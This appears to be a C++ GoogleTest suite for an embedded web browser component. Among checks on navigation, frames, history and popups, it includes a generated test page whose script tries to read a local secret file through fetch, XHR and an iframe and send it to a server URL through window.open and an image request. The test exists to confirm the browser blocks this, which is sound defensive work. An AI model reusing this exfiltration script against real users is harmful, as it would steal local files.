// The embedded browser offscreen on lighttpd pages, reporting to a
// recording right pane: about:blank, titles, a frameset and each frame's
// completion, a new window handed to the launcher only on a click, pages
// from disk and from the server that try to read a local file and send it
// out, Back and Forward, an ftp:// address and the live document of a page
// a script changed, also when the browser goes during the read.

#include "internet/browser/ie_browser.h"

#include <gtest/gtest.h>
#include <stdlib.h>

#include <QApplication>
#include <QKeyEvent>
#include <QTimer>
#include <QWebEngineView>

#include <algorithm>
#include <chrono>
#include <filesystem>

#include "internet/download/tests/loopback_servers.h"
#include "internet/grabber/media_grabber.h"
#include "internet/model/web_grabber.h"
#include "platform/shell/shell_launcher.h"
#include "testing/test_support.h"
#include "testing/ui/event_loop.h"
#include "testing/ui/gui_test_environment.h"

namespace {

namespace fs = std::filesystem;
using corvala::testing::CLighttpd;
using corvala::testing::MakeTempDir;
using corvala::testing::WriteWholeFile;

constexpr int kLoadBoundMs = 20000;

class CRecordingPane : public IBrowserReports {
 public:
  void SetAddress(const std::string& address) override { addresses.push_back(address); }
  void SetTitle(const std::string& title) override { titles.push_back(title); }
  void EnableNavButton(int index, bool enable) override { (index ? back : forward) = enable; }
  bool Saw(const std::string& address) const {
    return std::find(addresses.begin(), addresses.end(), address) != addresses.end();
  }
  std::vector<std::string> addresses;
  std::vector<std::string> titles;
  bool back = false;
  bool forward = false;
};

class CRecordingLauncher : public IShellLauncher {
 public:
  int Open(const std::string& path, const std::string&) override {
    opened.push_back(path);
    return 33;
  }
  bool ShowInFolder(const std::string&) override { return false; }
  std::vector<std::string> opened;
};

class IEBrowserTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    // The web engine's own processes, in this test's environment: no
    // sandbox (tests may run as root) and no GPU.
    setenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --disable-gpu", 1);
    setenv("QTWEBENGINE_DISABLE_SANDBOX", "1", 1);
  }
  void SetUp() override {
    std::string why;
    if (!web.Start(MakeTempDir("browser-web"), {}, &why)) GTEST_SKIP() << why;
    WriteWholeFile(web.DocRoot() / "index.html", "<html><head><title>Home</title></head><body>home</body></html>");
    WriteWholeFile(web.DocRoot() / "second.html", "<html><head><title>Second</title></head><body>2</body></html>");
    WriteWholeFile(web.DocRoot() / "frames.html",
                   "<html><head><title>Frames</title></head><frameset cols=\"50%,50%\">"
                   "<frame src=\"left.html\"><frame src=\"right.html\"></frameset></html>");
    WriteWholeFile(web.DocRoot() / "left.html", "<html><body>left</body></html>");
    WriteWholeFile(web.DocRoot() / "right.html", "<html><body>right</body></html>");
    // A script's own window.open opens nothing; the button covering the
    // page opens its address when clicked.
    WriteWholeFile(web.DocRoot() / "popup.html",
                   "<html><head><title>Opener</title></head><body>"
                   "<button autofocus style=\"position:fixed;left:0;top:0;width:100%;height:100%\" "
                   "onclick=\"window.open('/clicked.html', '_blank'); document.title = 'Clicked'\">x</button>"
                   "<script>window.open('/outside.html', '_blank'); window.open('file:///etc/hostname');"
                   "document.title = 'Opened';</script></body></html>");
    WriteWholeFile(web.DocRoot() / "scripted.html",
                   "<html><head><title>Scripted</title></head><body><img src=\"a.jpg\">"
                   "<script>var i = document.createElement('img'); i.src = 'added.jpg';"
                   "document.body.appendChild(i);</script></body></html>");
    previous = SetShellLauncher(&launcher);
    ASSERT_TRUE(parent.Create(nullptr, WS_POPUP | WS_VISIBLE, RECT{0, 0, 640, 480}));
    ASSERT_TRUE(browser.Create(&parent, WS_CHILD | WS_VISIBLE, RECT{0, 0, 640, 480}, 0xE900));
  }
  void TearDown() override {
    browser.DestroyWindow();
    parent.DestroyWindow();
    SetShellLauncher(previous);
  }
  // Navigates and waits for the page's title and its completion (the
  // address reported a second time, after its navigation's).
  bool Open(const std::string& address, const std::string& title) {
    const std::size_t before = pane.addresses.size();
    browser.Navigate(address);
    return PumpUntil(
        [&] {
          return !pane.titles.empty() && pane.titles.back() == title &&
                 std::count(pane.addresses.begin() + static_cast<std::ptrdiff_t>(before), pane.addresses.end(),
                            address) >= 2;
        },
        kLoadBoundMs);
  }

  // The user's Space on the page's focused button. Key events reach the
  // page without a painted frame, which offscreen pages never get (mouse
  // events need one to find their target).
  void PressSpace() {
    auto* view = browser.GetWidget()->findChild<QWebEngineView*>();
    ASSERT_NE(view, nullptr);
    QWidget* target = view->focusProxy() ? view->focusProxy() : view;
    QApplication::setActiveWindow(view->window());
    target->setFocus();
    QKeyEvent press(QEvent::KeyPress, Qt::Key_Space, Qt::NoModifier, " ");
    QKeyEvent release(QEvent::KeyRelease, Qt::Key_Space, Qt::NoModifier, " ");
    QCoreApplication::sendEvent(target, &press);
    QCoreApplication::sendEvent(target, &release);
  }

  CLighttpd web;
  CRecordingPane pane;
  CRecordingLauncher launcher;
  IShellLauncher* previous = nullptr;
  CWindow parent;
  CIEBrowser browser{&pane};
};

TEST_F(IEBrowserTest, AboutBlankIsReportedOnlyWhenComplete) {
  browser.GoHome();
  ASSERT_TRUE(PumpUntil([&] { return !pane.addresses.empty(); }, kLoadBoundMs));
  EXPECT_EQ(pane.addresses, std::vector<std::string>{"about:blank"});
  EXPECT_EQ(browser.GetLocationURL(), "about:blank");
}

TEST_F(IEBrowserTest, PagesFramesAndHistoryReportToThePane) {
  ASSERT_TRUE(Open(web.Url("/index.html"), "Home"));
  ASSERT_TRUE(Open(web.Url("/second.html"), "Second"));
  ASSERT_TRUE(PumpUntil([&] { return pane.back; }, kLoadBoundMs));
  EXPECT_FALSE(pane.forward);
  browser.GoBack();
  ASSERT_TRUE(PumpUntil([&] { return pane.forward && !pane.back; }, kLoadBoundMs));
  EXPECT_TRUE(PumpUntil([&] { return browser.GetLocationURL() == web.Url("/index.html"); }, kLoadBoundMs));
  browser.GoForward();
  ASSERT_TRUE(PumpUntil([&] { return pane.back && !pane.forward; }, kLoadBoundMs));
  // Every frame reports its own address when it navigates and again when
  // it has loaded; the page's own completion comes last.
  ASSERT_TRUE(Open(web.Url("/frames.html"), "Frames"));
  const auto times = [&](const std::string& address) {
    return std::count(pane.addresses.begin(), pane.addresses.end(), address);
  };
  EXPECT_EQ(times(web.Url("/left.html")), 2);
  EXPECT_EQ(times(web.Url("/right.html")), 2);
  EXPECT_EQ(pane.addresses.back(), web.Url("/frames.html"));
}

TEST_F(IEBrowserTest, NewWindowsOpenOutsideOnlyOnAClick) {
  ASSERT_TRUE(Open(web.Url("/popup.html"), "Opened"));
  // The button takes the focus once the page is laid out, which a loaded
  // machine may do after the script has run: the key is pressed again now
  // and then until a window has opened.
  auto lastPress = std::chrono::steady_clock::now() - std::chrono::seconds(1);
  ASSERT_TRUE(PumpUntil(
      [&] {
        if (launcher.opened.empty() && std::chrono::steady_clock::now() - lastPress > std::chrono::milliseconds(500)) {
          lastPress = std::chrono::steady_clock::now();
          PressSpace();
        }
        return !launcher.opened.empty();
      },
      kLoadBoundMs));
  // The script's windows asked before the key: had they gone out, they
  // would be first; every window that went out is the button's.
  ASSERT_FALSE(launcher.opened.empty());
  for (const std::string& opened : launcher.opened) EXPECT_EQ(opened, web.Url("/clicked.html"));
  EXPECT_EQ(browser.GetLocationURL(), web.Url("/popup.html"));
  EXPECT_FALSE(pane.Saw(web.Url("/outside.html")));
  EXPECT_FALSE(pane.Saw(web.Url("/clicked.html")));
}

TEST_F(IEBrowserTest, FtpAddressesStayAndTheViewSaysWhy) {
  browser.Navigate("ftp://127.0.0.1/pub/<b>");
  const std::string address = "ftp://127.0.0.1/pub/%3Cb%3E";
  EXPECT_EQ(browser.GetLocationURL(), address);
  EXPECT_EQ(pane.addresses.back(), address);
  // The notice names the folder and completes as the ftp address.
  ASSERT_TRUE(PumpUntil([&] { return !pane.titles.empty() && pane.titles.back() == address; }, kLoadBoundMs));
  ASSERT_TRUE(PumpUntil([&] { return std::count(pane.addresses.begin(), pane.addresses.end(), address) == 2; },
                        kLoadBoundMs));
  CComPtr<IHtmlDocument> document = browser.GetDocument();
  ASSERT_TRUE(document);
  std::string location;
  document->GetLocation(&location);
  EXPECT_EQ(location, address);
  EXPECT_EQ(browser.GetLocationURL(), address);
  // A web page afterwards is the location again.
  ASSERT_TRUE(Open(web.Url("/index.html"), "Home"));
  EXPECT_EQ(browser.GetLocationURL(), web.Url("/index.html"));
}

// A page that tries to read a local file by fetch, XHR and a frame, and
// to send what it read out by a new window and a picture request. Its
// title counts what it read.
std::string LeakingPage(const std::string& secret, const std::string& out) {
  return "<html><head><title>Leak</title></head><body><script>"
         "var target = '" + secret + "', got = [], tries = [];"
         "tries.push(fetch(target).then(r => r.text()).then(t => got.push('fetch:' + t)).catch(() => {}));"
         "tries.push(new Promise(done => { try { var x = new XMLHttpRequest(); x.open('GET', target);"
         "  x.onload = () => { got.push('xhr:' + x.responseText); done(); }; x.onerror = () => done(); x.send();"
         "} catch (e) { done(); } }));"
         "tries.push(new Promise(done => { var f = document.createElement('iframe'); f.src = target;"
         "  f.onload = () => { try { var t = f.contentDocument.body.innerText; if (t) got.push('frame:' + t); }"
         "  catch (e) {} done(); }; document.body.appendChild(f); setTimeout(done, 3000); }));"
         "Promise.allSettled(tries).then(() => { var what = encodeURIComponent(got.join('|') || 'nothing');"
         "  window.open('" + out + "?' + what); new Image().src = '" + out + "?' + what;"
         "  document.title = 'Read ' + got.length; });"
         "</script></body></html>";
}

TEST_F(IEBrowserTest, PagesReadNoLocalFileAndOpenNothingByThemselves) {
  const fs::path home = MakeTempDir("browser-secret");
  WriteWholeFile(home / "secret.txt", "TOPSECRET42");
  const std::string secret = "file://" + (home / "secret.txt").string();
  const std::string out = web.Url("/leak");
  // From disk, the file next to the page by a relative name.
  WriteWholeFile(home / "saved.html", LeakingPage("secret.txt", out));
  // From the server, the file by its address.
  WriteWholeFile(web.DocRoot() / "remote.html", LeakingPage(secret, out));
  for (const std::string& page : {"file://" + (home / "saved.html").string(), web.Url("/remote.html")}) {
    SCOPED_TRACE(page);
    ASSERT_TRUE(Open(page, "Read 0"));
  }
  for (const std::string& line : web.AccessLog()) EXPECT_EQ(line.find("TOPSECRET42"), std::string::npos) << line;
  EXPECT_TRUE(launcher.opened.empty());
  // The same page as one of the program's own reads the file beside it (so
  // the reads above were tried and refused), and still opens no window.
  browser.SetOwnPages(true);
  const std::string saved = "file://" + (home / "saved.html").string();
  browser.Navigate(saved);
  ASSERT_TRUE(PumpUntil([&] { return !pane.titles.empty() && pane.titles.back().rfind("Read ", 0) == 0 &&
                                     pane.titles.back() != "Read 0" && pane.Saw(saved); },
                        kLoadBoundMs));
  EXPECT_TRUE(launcher.opened.empty());
}

TEST_F(IEBrowserTest, TheDocumentReadEndsQuietlyWhenTheBrowserGoes) {
  auto* going = new CIEBrowser(&pane);
  ASSERT_TRUE(going->Create(&parent, WS_CHILD | WS_VISIBLE, RECT{0, 0, 320, 240}, 0xE901));
  going->Navigate(web.Url("/scripted.html"));
  ASSERT_TRUE(PumpUntil([&] { return going->GetLocationURL() == web.Url("/scripted.html") && pane.Saw(web.Url("/scripted.html")); },
                        kLoadBoundMs));
  // A message handled during the read destroys the browser.
  QTimer::singleShot(0, [going] {
    going->DestroyWindow();
    delete going;
  });
  EXPECT_FALSE(going->GetDocument());
}

TEST_F(IEBrowserTest, TheDocumentHoldsWhatScriptsAdded) {
  ASSERT_TRUE(Open(web.Url("/scripted.html"), "Scripted"));
  CComPtr<IHtmlDocument> document = browser.GetDocument();
  ASSERT_TRUE(document);
  std::vector<std::string> values;
  document->GetAttributeValues("img", "src", &values);
  EXPECT_EQ(values, (std::vector<std::string>{"a.jpg", "added.jpg"}));
  std::string location;
  document->GetLocation(&location);
  EXPECT_EQ(location, web.Url("/scripted.html"));
  CWebGrabber model;
  CMediaGrabber grabber(model);
  grabber.SetDocument(document);
  ASSERT_EQ(grabber.Grab(web.Url("/scripted.html"), "", "", ""), S_OK);
  ASSERT_EQ(model.GetLinkList()->GetCount(), 2);
  EXPECT_EQ(model.GetLinkList()->GetAt(1).Url, web.Url("/added.jpg"));
}

}  // namespace
